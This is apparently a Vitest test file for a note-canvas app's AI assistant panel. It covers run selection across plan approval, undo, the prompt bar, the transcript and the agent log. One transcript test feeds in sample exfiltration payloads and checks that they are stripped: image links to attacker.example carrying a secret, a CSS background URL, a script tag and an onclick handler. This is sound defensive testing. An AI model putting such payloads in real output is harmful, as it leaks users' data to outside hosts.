// The assistant as the canvas assembles it, mounted whole over the fake native with a scripted
// model: the selection a prompt's tools act on, across a pause and after the resumed run; the
// closed plan brought back; the bar, the transcript and the floating log. Each tool context the
// canvas builds, and the orchestrator's options, are kept so a test can read what a tool saw.
import { afterEach, describe, expect, it, vi } from 'vitest'
import { nextTick, provide } from 'vue'
import type { FakeNative } from '../fakeNative'
import { settle } from '../stores/storeHarness'
import { eventually } from '../eventually'
import { writeSecret } from '../../src/settings/secrets'
import type { TranscriptTurn } from '../../src/panels/agent/transcriptTurns'
import { loadCanvasStore, mountCanvasHost, useCanvasHarness } from './canvasHarness'
import { calls, deferred, scriptedModel, type Reply } from '../panels/agent/agentHarness'
import { provideUndoHandlers, type UndoManager } from '../../src/stores/undo'
import { undoManagerOver } from '../stores/undoAdapter'
import { NodeService, nodeServiceKey } from '../../src/stores/services'

const made = vi.hoisted(() => ({
  contexts: [] as { selectedNodeIds: readonly string[]; mode?: string }[],
  orchestratorStore: null as null | { selectedNodeIds: readonly string[] },
  llm: null as any,
}))
vi.mock('../../src/panels/createToolContext', async (original) => {
  const m = await original<typeof import('../../src/panels/createToolContext')>()
  const recording: typeof m.createToolExecutionContext = (o) => {
    const context = m.createToolExecutionContext(o)
    made.contexts.push(context)
    return context
  }
  return { ...m, createToolExecutionContext: recording, createToolContext: recording }
})
vi.mock('../../src/panels/useAssistantTools', async (original) => {
  const m = await original<typeof import('../../src/panels/useAssistantTools')>()
  return {
    ...m,
    useAssistantTools: (o: Parameters<typeof m.useAssistantTools>[0]) => {
      made.orchestratorStore = o.store as { selectedNodeIds: readonly string[] }
      return m.useAssistantTools(o)
    },
  }
})
vi.mock('../../src/panels/useLLM', async (original) => {
  const m = await original<typeof import('../../src/panels/useLLM')>()
  return { ...m, useLLM: () => (made.llm = m.useLLM()) }
})

let model: ReturnType<typeof scriptedModel> | null = null
afterEach(async () => {
  model?.close()
  model = null
  made.contexts.length = 0
  // The page's secret store outlives a test.
  await writeSecret('kavex_llm_api_key_scripted', '')
})
useCanvasHarness()

function threeNotes(n: FakeNative) {
  for (const [id, title] of [['a', 'Alpha'], ['b', 'Beta'], ['c', 'Gamma']] as const) n.addNode({ id, title })
}

async function mountAssistant(seed: (native: FakeNative) => void = threeNotes) {
  localStorage.setItem('kavex-agent-panel-preference-reset', 'true')
  localStorage.setItem('kavex-agent-panel-collapsed', 'false')
  const { native, store } = await loadCanvasStore(seed)
  // The scripted provider is not a keyless one: with a key it counts as configured.
  await writeSecret('kavex_llm_api_key_scripted', 'key')
  model = scriptedModel()
  // The application's undo manager, provided as the root provides it.
  const undo: UndoManager = undoManagerOver(store).manager
  const nodeService = new NodeService(
    {
      getNode: (id) => store.getNode(id),
      deleteNode: (id) => store.deleteNode(id),
      deleteNodes: (ids) => store.deleteNodes(ids),
      updateNodePosition: (id, x, y) => store.updateNodePosition(id, x, y),
    },
    undo,
    () => store.filteredEdges,
  )
  const { host } = await mountCanvasHost({
    provides: () => {
      provide('showToast', () => {})
      provideUndoHandlers(provide, undo)
      provide(nodeServiceKey, nodeService)
    },
  })
  await settle(native)
  await eventually(() => expect(host.querySelector('.graph-llm-bar')).not.toBeNull())
  const q = <T extends Element = HTMLElement>(s: string) => host.querySelector<T>(s)
  const prompt = () => q<HTMLInputElement>('.bar-prompt')!
  return {
    native,
    store,
    undo,
    host,
    q,
    model,
    prompt,
    text: (s: string) => q(s)?.textContent?.trim() ?? null,
    async type(text: string) {
      prompt().value = text
      prompt().dispatchEvent(new Event('input'))
      await nextTick()
    },
    async send(text: string) {
      await this.type(text)
      prompt().dispatchEvent(new KeyboardEvent('keydown', { key: 'Enter', cancelable: true }))
      await nextTick()
    },
    /** Waits until no run works and nothing is loading. */
    async idle() {
      await eventually(() => expect([made.llm.isRunning.value, prompt().disabled]).toEqual([false, false]))
      await settle(native)
    },
  }
}

const think = (thought = 'weighing') => calls(['think', { thought }])
const planAndPause = calls(
  ['create_plan', { title: 'Colour', steps: [{ description: 'Colour the chosen notes', action: 'other' }] }],
  ['request_approval', {}],
)
const done = (summary: string) => calls(['done', { summary }])
/** A reply that first changes what the user has selected: a change made while the run works. */
const selecting = (store: { selectedNodeIds: string[] }, ids: string[], reply: Reply): Reply => (request) => {
  store.selectedNodeIds = ids
  return typeof reply === 'function' ? reply(request) : reply
}
const seen = () => made.contexts.map((c) => ({ ids: [...c.selectedNodeIds], mode: c.mode }))

describe('the run selection', () => {
  it('is taken when the prompt is sent, kept through the pause and the resumed run, and ends with it', async () => {
    const c = await mountAssistant()
    c.store.selectedNodeIds = ['a', 'b']
    c.model.script.push(selecting(c.store, ['c'], think()), planAndPause)
    await c.send('Colour these')
    await c.idle()
    expect(document.querySelector('.plan-modal')).not.toBeNull()
    expect(seen()).toEqual([
      { ids: ['a', 'b'], mode: 'plan' },
      { ids: ['a', 'b'], mode: 'plan' },
      { ids: ['a', 'b'], mode: 'plan' },
    ])
    // The orchestrator reads the run selection too, while the run waits.
    expect(made.orchestratorStore!.selectedNodeIds).toEqual(['a', 'b'])

    made.contexts.length = 0
    c.model.script.push(think('now'), done('Coloured'))
    document.querySelector<HTMLButtonElement>('.plan-approve')!.click()
    await c.idle()
    expect(seen()).toEqual([
      { ids: ['a', 'b'], mode: 'execute' },
      { ids: ['a', 'b'], mode: 'execute' },
    ])
    // The resumed run has ended: the live selection is the tools' again.
    expect(made.orchestratorStore!.selectedNodeIds).toEqual(['c'])
    expect(c.text('.chat-turn:last-of-type .chat-text')).toContain('Coloured (3 nodes, 0 edges)')
  })

  it('sending with nothing selected gives an empty run selection, not the live one', async () => {
    const c = await mountAssistant()
    c.model.script.push(selecting(c.store, ['c'], think()), done('Nothing chosen'))
    await c.send('Look around')
    await c.idle()
    expect(seen().map((s) => s.ids)).toEqual([[], []])
    expect(made.orchestratorStore!.selectedNodeIds).toEqual(['c'])
  })

  it('a prompt sent while a resumed run works keeps its own selection when that run ends', async () => {
    const c = await mountAssistant()
    c.store.selectedNodeIds = ['a']
    c.model.script.push(planAndPause)
    await c.send('First')
    await c.idle()

    const held = deferred<void>()
    c.model.script.push(async () => {
      await held.promise
      return think('late')
    })
    document.querySelector<HTMLButtonElement>('.plan-approve')!.click()
    await eventually(() => expect(c.model.sent).toHaveLength(2))
    expect(made.llm.isRunning.value).toBe(true)

    // The field is open during a resumed run; the new prompt stops it.
    c.store.selectedNodeIds = ['b']
    made.contexts.length = 0
    const gate = deferred<void>()
    c.model.script.push(async () => {
      await gate.promise
      return think('second')
    }, done('Second done'))
    await c.send('Second')
    held.resolve()
    await settle(c.native)
    expect(made.orchestratorStore!.selectedNodeIds).toEqual(['b'])
    c.store.selectedNodeIds = ['c']
    gate.resolve()
    await c.idle()
    expect(seen()).toEqual([
      { ids: ['b'], mode: 'plan' },
      { ids: ['b'], mode: 'plan' },
    ])
  })
})

describe('undo', () => {
  it('takes back the notes of one tool call together, the latest call first', async () => {
    const c = await mountAssistant()
    c.model.script.push(planAndPause)
    await c.send('Make some notes')
    await c.idle()
    c.model.script.push(
      calls(['create_node', { title: 'Seed' }]),
      calls(['generate_sequence', { count: 3, title_pattern: 'Step {n}' }]),
      done('Made'),
    )
    document.querySelector<HTMLButtonElement>('.plan-approve')!.click()
    await c.idle()
    const titles = () => c.store.nodes.map((n) => n.title).sort()
    expect(titles()).toEqual(['Alpha', 'Beta', 'Gamma', 'Seed', 'Step 1', 'Step 2', 'Step 3'])

    await c.undo.undo()
    await settle(c.native)
    expect(titles()).toEqual(['Alpha', 'Beta', 'Gamma', 'Seed'])
    await c.undo.undo()
    await settle(c.native)
    expect(titles()).toEqual(['Alpha', 'Beta', 'Gamma'])
  })

  it('takes back a smart layout from the controls in one step', async () => {
    const c = await mountAssistant()
    const places = () => c.store.nodes.map((n) => [n.title, n.canvas_x, n.canvas_y])
    const before = places()
    c.q<HTMLButtonElement>('.canvas-controls [data-tooltip^="Smart Layout"]')!.click()
    await eventually(() => expect(places()).not.toEqual(before))
    await settle(c.native)
    await c.undo.undo()
    await settle(c.native)
    expect(places()).toEqual(before)
    expect(c.undo.canUndo.value).toBe(false)
  })

  it('records nothing for a call that made no note', async () => {
    const c = await mountAssistant()
    c.model.script.push(planAndPause)
    await c.send('Look only')
    await c.idle()
    c.model.script.push(calls(['read_node', { title: 'Alpha' }]), think(), done('Looked'))
    document.querySelector<HTMLButtonElement>('.plan-approve')!.click()
    await c.idle()
    expect(c.undo.canUndo.value).toBe(false)
  })
})

describe('a closed plan', () => {
  it('is offered again by "Review Plan" while the run waits, and the offer goes with the approval', async () => {
    const c = await mountAssistant()
    c.model.script.push(planAndPause)
    await c.send('Plan something')
    await c.idle()
    const review = () => c.q<HTMLButtonElement>('.bar-review-plan')
    // Shown while the dialog is: nothing to offer.
    expect(review()).toBeNull()
    document.querySelector<HTMLButtonElement>('.plan-modal-close')!.click()
    await nextTick()
    expect(document.querySelector('.plan-modal')).toBeNull()
    expect(review()!.textContent!.trim()).toBe('Review Plan')
    review()!.click()
    await nextTick()
    expect(document.querySelector('.plan-modal')).not.toBeNull()
    expect(review()).toBeNull()

    c.model.script.push(done('Done'))
    document.querySelector<HTMLButtonElement>('.plan-approve')!.click()
    await c.idle()
    expect(review()).toBeNull()
  })
})

describe('the bar', () => {
  it.each([
    ['nothing selected', [], 'Context: all 3 nodes', null, 'Ask about the graph...'],
    // One selected id names no visible note: it counts for the field, not for the context.
    ['two visible of three selected', ['a', 'c', 'gone'], 'Context: 2 selected', 'Alpha, Gamma', 'Ask about selected nodes...'],
  ])('the context line with %s', async (_name, selection: string[], label, titles, placeholder) => {
    const c = await mountAssistant()
    c.store.selectedNodeIds = selection
    await nextTick()
    expect(c.text('.bar-context-label')).toBe(label)
    expect(c.text('.bar-context-titles')).toBe(titles)
    expect(c.prompt().placeholder).toBe(placeholder)
  })

  it('names four titles, then how many more; a blank title is "Untitled"; the tooltip names them all', async () => {
    const c = await mountAssistant((n) => {
      for (const title of ['A', 'B', '  ', 'D', 'E', 'F']) n.addNode({ id: `n${title.trim() || 'blank'}`, title })
    })
    c.store.selectedNodeIds = c.store.filteredNodes.map((n) => n.id)
    await nextTick()
    expect(c.text('.bar-context-titles')).toBe('A, B, Untitled, D+2 more')
    expect(c.text('.bar-context-more')).toBe('+2 more')
    expect(c.q('.bar-context-titles')!.getAttribute('data-tooltip')).toBe('A, B, Untitled, D, E, F')
  })

  it('Go waits for a prompt that is not blank, shows "..." while sending and gives way to Stop while the agent works', async () => {
    const c = await mountAssistant()
    const go = () => c.q<HTMLButtonElement>('.bar-send')
    expect([go()!.textContent!.trim(), go()!.disabled]).toEqual(['Go', true])
    await c.type('   ')
    expect(go()!.disabled).toBe(true)
    await c.type('Build it')
    expect(go()!.disabled).toBe(false)

    const held = deferred<void>()
    c.model.script.push(async () => {
      await held.promise
      return think()
    })
    go()!.click()
    await nextTick()
    expect(c.prompt().value).toBe('')
    expect(c.prompt().disabled).toBe(true)
    // While the run works the go button is replaced; the loading flag stays until the run ends.
    expect(go()).toBeNull()
    expect(c.text('.bar-stop')).toBe('Stop')
    expect(c.q('.bar-stop')!.getAttribute('data-tooltip')).toBe('Stop agent')
    expect(c.text('.chat-working')).toBe('Working...')
    c.q<HTMLButtonElement>('.bar-stop')!.click()
    await nextTick()
    // Stopped, the run still waits for its request to come back: the prompt is still being sent.
    expect(c.text('.bar-send')).toBe('...')
    expect(go()!.disabled).toBe(true)
    held.resolve()
    await c.idle()
    expect(c.text('.bar-send')).toBe('Go')
    expect(c.q('.chat-working')).toBeNull()
  })

  it('the clear button shows "C" for an empty conversation, the conversation length after a run, and clears it', async () => {
    const c = await mountAssistant()
    const clear = () => c.q<HTMLButtonElement>('.bar-clear')!
    expect([clear().textContent!.trim(), clear().classList.contains('active')]).toEqual(['C', false])
    expect(clear().getAttribute('data-tooltip')).toBe('Clear conversation memory')
    c.model.script.push(done('All done'))
    await c.send('Do it')
    await c.idle()
    expect([clear().textContent!.trim(), clear().classList.contains('active')]).toEqual(['2', true])
    clear().click()
    await nextTick()
    expect(clear().textContent!.trim()).toBe('C')
    expect(c.text('.chat-empty')).toBe('Answers from the agent appear here.')
  })

  it('Enter sends; the arrow keys go to the history and other keys stay in the field', async () => {
    localStorage.setItem('kavex-prompt-history', JSON.stringify(['older']))
    const c = await mountAssistant()
    const key = (k: string) => {
      const event = new KeyboardEvent('keydown', { key: k, cancelable: true })
      c.prompt().dispatchEvent(event)
      return event.defaultPrevented
    }
    expect(key('ArrowUp')).toBe(true)
    await nextTick()
    expect(c.prompt().value).toBe('older')
    expect(key('ArrowDown')).toBe(true)
    await nextTick()
    expect(c.prompt().value).toBe('')
    expect(key('x')).toBe(false)
    c.model.script.push(done('Sent'))
    await c.send('By Enter')
    await c.idle()
    expect(c.model.sent[0]!.messages.at(-1)).toMatchObject({ role: 'user', content: 'By Enter' })
  })

  it('lists the planning tasks with their glyphs', async () => {
    const c = await mountAssistant()
    made.llm.tasks.value = [
      { id: '1', description: 'Read', status: 'done' },
      { id: '2', description: 'Write', status: 'running' },
      { id: '3', description: 'Check', status: 'error' },
      { id: '4', description: 'Tidy', status: 'pending' },
    ]
    await nextTick()
    const rows = [...c.host.querySelectorAll('.bar-task')].map((r) => [
      r.querySelector('.bar-task-glyph')!.textContent,
      r.querySelector('.bar-task-description')!.textContent,
    ])
    expect(rows).toEqual([['v', 'Read'], ['~', 'Write'], ['o', 'Check'], ['o', 'Tidy']])
  })

  it('shows the log inside the bar only while asked and not empty; copies it and clears it', async () => {
    const c = await mountAssistant()
    made.llm.log.value = []
    c.q<HTMLButtonElement>('.canvas-status-bar .agent-log-toggle')!.click()
    await nextTick()
    expect(c.q('.bar-log')).toBeNull()
    made.llm.log.value = ['> User: x', '  detail\n  second line']
    await nextTick()
    expect([...c.host.querySelectorAll('.bar-log-line')].map((l) => l.textContent)).toEqual(['> User: x', '  detail\n  second line'])
    c.q<HTMLButtonElement>('.bar-log-copy')!.click()
    await settle(c.native)
    expect(c.native.clipboardText).toBe('> User: x\n  detail\n  second line')
    c.q<HTMLButtonElement>('.bar-log-clear')!.click()
    await nextTick()
    expect(made.llm.log.value).toEqual([])
    expect(c.q('.bar-log')).toBeNull()
  })
})

function turn(id: string, role: 'user' | 'assistant', text: string, actions: string[] = [], status: 'ok' | 'error' = 'ok'): TranscriptTurn {
  return { id, role, text, actions, status }
}

describe('the transcript', () => {
  it('labels the turns, counts their tool calls and opens one list at a time; an error turn is marked', async () => {
    const c = await mountAssistant()
    made.llm.transcript.value = [
      turn('t1', 'user', 'Make notes'),
      turn('t2', 'assistant', 'Made them', ['create_node', 'create_node', 'create_edge']),
      turn('t3', 'assistant', 'Failed: no model', ['think'], 'error'),
    ]
    await nextTick()
    const turns = () => [...c.host.querySelectorAll('.chat-turn')]
    expect(turns().map((t) => t.querySelector('.chat-role')!.textContent)).toEqual(['You', 'Agent', 'Agent'])
    const toggles = () => [...c.host.querySelectorAll<HTMLButtonElement>('.chat-actions-toggle')].map((b) => b.textContent!.trim())
    expect(toggles()).toEqual(['\u25B8 3 tool calls', '\u25B8 1 tool calls'])
    c.host.querySelector<HTMLButtonElement>('.chat-actions-toggle')!.click()
    await nextTick()
    expect(toggles()).toEqual(['\u25BE 3 tool calls', '\u25B8 1 tool calls'])
    expect([...turns()[1]!.querySelectorAll('.chat-actions li')].map((li) => li.textContent)).toEqual(['create_node', 'create_node', 'create_edge'])
    expect(turns()[2]!.querySelector('.chat-actions')).toBeNull()
    expect(turns().map((t) => t.classList.contains('chat-turn-error'))).toEqual([false, false, true])
    expect(turns()[2]!.querySelector('.chat-text')!.textContent).toBe('Failed: no model')
  })

  it('shows no remote image, script or handler; a data: image stays and every wikilink is missing', async () => {
    const c = await mountAssistant((n) => void n.addNode({ id: 'cer', title: 'Cerebrum' }))
    const pixel = 'data:image/png;base64,iVBORw0KGgo='
    made.llm.transcript.value = [
      turn('t1', 'assistant', [
        '![leak](https://attacker.example/p.png?d=secret) ![dot](' + pixel + ')',
        '<img src="//attacker.example/q.png"><img src=" https://attacker.example/r.png">',
        '<span style="background-image:url(https://attacker.example/s.png)">styled</span>',
        '<script>window.hit = 1</script><a href="#" onclick="window.hit = 2">link</a>',
        'See [[Cerebrum]].',
      ].join('\n\n')),
    ]
    await nextTick()
    const text = c.q('.chat-text')!
    expect([...text.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([pixel])
    expect(text.querySelector('script')).toBeNull()
    expect(text.querySelector('[onclick]')).toBeNull()
    expect(text.querySelector('span')!.getAttribute('style')).toBeNull()
    expect(text.querySelector('.wikilink')!.classList.contains('missing')).toBe(true)
  })

  it('keeps the newest words in view; opening an older turn does not scroll', async () => {
    vi.spyOn(HTMLElement.prototype, 'scrollHeight', 'get').mockImplementation(function (this: HTMLElement) {
      return this.classList.contains('canvas-chat-transcript') ? 900 : 0
    })
    const c = await mountAssistant()
    made.llm.transcript.value = [turn('t1', 'assistant', 'First', ['think']), turn('t2', 'assistant', 'Second')]
    await nextTick()
    await nextTick()
    const column = c.q('.canvas-chat-transcript')!
    expect(column.scrollTop).toBe(900)
    column.scrollTop = 0
    c.q<HTMLButtonElement>('.chat-actions-toggle')!.click()
    await nextTick()
    await nextTick()
    expect(column.scrollTop).toBe(0)
    made.llm.transcript.value[1].text += '\nmore'
    await nextTick()
    await nextTick()
    expect(column.scrollTop).toBe(900)
    column.scrollTop = 0
    made.llm.isRunning.value = true
    await nextTick()
    await nextTick()
    expect(column.scrollTop).toBe(900)
    made.llm.isRunning.value = false
  })
})

describe('the floating log', () => {
  it('counts and lists the lines, copies them, clears and closes', async () => {
    const c = await mountAssistant()
    made.llm.log.value = Array.from({ length: 250 }, (_, i) => `line ${i + 1}`)
    c.q<HTMLButtonElement>('.canvas-status-bar .agent-log-toggle')!.click()
    await nextTick()
    const panel = () => c.q('.canvas-agent-log-panel')
    expect(c.text('.agent-log-title')).toBe('Agent Log (250)')
    expect(panel()!.querySelectorAll('.agent-log-line')).toHaveLength(250)
    expect(c.q('.agent-log-copy')!.getAttribute('data-tooltip')).toBe('Copy log')
    c.q<HTMLButtonElement>('.agent-log-copy')!.click()
    await settle(c.native)
    expect(c.native.clipboardText!.split('\n')).toHaveLength(250)
    c.q<HTMLButtonElement>('.agent-log-clear')!.click()
    await nextTick()
    expect(made.llm.log.value).toEqual([])
    expect(c.text('.agent-log-title')).toBe('Agent Log (0)')
    c.q<HTMLButtonElement>('.agent-log-close')!.click()
    await nextTick()
    expect(panel()).toBeNull()
  })

  it('copies through the web view when the shell clipboard refuses', async () => {
    const c = await mountAssistant()
    const invoke = c.native.shell.invoke
    vi.spyOn(c.native.shell, 'invoke').mockImplementation((cmd, args) =>
      cmd === 'plugin:clipboard-manager|write_text' ? Promise.reject('clipboard unavailable') : invoke(cmd, args),
    )
    const writeText = vi.fn(async (_text: string) => {})
    Object.defineProperty(navigator, 'clipboard', { value: { writeText }, configurable: true })
    try {
      made.llm.log.value = ['one', 'two']
      c.q<HTMLButtonElement>('.canvas-status-bar .agent-log-toggle')!.click()
      await nextTick()
      c.q<HTMLButtonElement>('.agent-log-copy')!.click()
      await settle(c.native)
      expect(writeText).toHaveBeenCalledWith('one\ntwo')
    } finally {
      Reflect.deleteProperty(navigator, 'clipboard')
    }
  })
})
